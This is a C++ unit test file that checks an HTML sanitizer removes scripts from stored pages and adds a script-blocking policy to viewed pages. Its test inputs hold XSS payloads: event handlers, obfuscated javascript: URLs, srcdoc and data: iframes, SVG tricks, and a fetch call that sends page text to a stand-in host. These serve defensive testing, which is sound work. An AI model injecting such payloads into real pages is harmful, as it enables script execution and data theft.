#include "platform/htmldoc/HtmlScripts.h"
#include "platform/htmldoc/HtmlText.h"

#include <gtest/gtest.h>

// What a captured page may carry to run in a report or the user's browser, and what must stay.
TEST(HtmlScriptsTest, StoredContentRunsNothing)
{
    struct Case {
        const char* html;
        const char* gone; // must not be in the result
        const char* kept; // must be in the result
    };
    const Case cases[] = {
        {"<p>a</p><script>fetch('//x/'+document.body.innerText)</script><p>b</p>", "fetch", "<p>a</p><p>b</p>"},
        {"<SCRIPT type=module>x()</SCRIPT>text", "x()", "text"},
        {"<svg><script>alert(1)</script><circle r=\"2\"></circle></svg>", "alert", "<circle r=\"2\">"},
        {"<img src=\"q.png\" onerror=\"alert(1)\" alt=\"pic\">", "onerror", "<img src=\"q.png\" alt=\"pic\">"},
        {"<body onload=alert(1)><p OnClick=go()>p</p>", "alert", "<p>p</p>"},
        {"<a href=\"javascript:alert(1)\">link</a>", "javascript", "<a>link</a>"},
        {"<a href=\" \t JaVa\nScRiPt:alert(1)\">link</a>", "alert", "<a>link</a>"},
        {"<form action=\"vbscript:x\"><button formaction=javascript:y>b</button></form>",
         "script:", "<button>b</button>"},
        {"<iframe srcdoc=\"&lt;script&gt;x()&lt;/script&gt;\"></iframe>", "srcdoc", "<iframe>"},
        {"<iframe src=\"data:text/html,&lt;script&gt;x()&lt;/script&gt;\"></iframe>", "data:", "<iframe>"},
        {"<meta http-equiv=refresh content=\"0;url=javascript:x()\"><p>t</p>", "refresh", "<p>t</p>"},
        // Tricks on the tokenizer: the parser decides what an element is, as the browser would.
        {"<img/onerror=alert(1) src=x>", "onerror", "<img src=\"x\">"},
        {"<svg><a xlink:href=\"javascript:alert(1)\"><text>t</text></a></svg>", "javascript", "<text>t</text>"},
        {"<svg><set attributeName=href to=javascript:alert(1) /></svg>", "javascript", "<set attributeName=\"href\">"},
    };
    for (const auto& c : cases) {
        const std::string result = HtmlScripts::WithoutScripts(c.html);
        EXPECT_EQ(result.find(c.gone), std::string::npos) << c.html << "\n -> " << result;
        EXPECT_NE(result.find(c.kept), std::string::npos) << c.html << "\n -> " << result;
    }
}

TEST(HtmlScriptsTest, ContentWithoutScriptsStaysAsItIs)
{
    // Words that only look like scripts: a text value naming a scheme is no address to run.
    for (const char* html :
         {"<P>Plain <B>old</B> markup<BR>", "<p>Some one on the onion:</p><img src=data:image/png;base64,AA>",
          "<a href=\"http://h.test/?on=1\">on</a> <p title=\"javascript: the language\">x</p>",
          "<p>description of a script</p>"})
        EXPECT_EQ(HtmlScripts::WithoutScripts(html), html);
}

TEST(HtmlScriptsTest, ViewedPagesCarryAPolicyAgainstScripts)
{
    const std::pair<std::string, std::string> cases[] = {
        {"<!DOCTYPE html>\n<html>\n<head>\n<title>t</title>", "<head>" + std::string(HtmlText::ScriptPolicyMeta)},
        {"<HTML><HEAD lang=en><TITLE>t</TITLE>", "<HEAD lang=en>" + std::string(HtmlText::ScriptPolicyMeta)},
        {"<html><header>h</header>", "<html>" + std::string(HtmlText::ScriptPolicyMeta) + "<header>"},
        {"<!doctype html><p>x", "<!doctype html>" + std::string(HtmlText::ScriptPolicyMeta) + "<p>"},
        {"<p>x", std::string(HtmlText::ScriptPolicyMeta) + "<p>x"},
    };
    for (const auto& [page, expected] : cases)
        EXPECT_NE(HtmlText::WithScriptPolicy(page).find(expected), std::string::npos) << page;
}
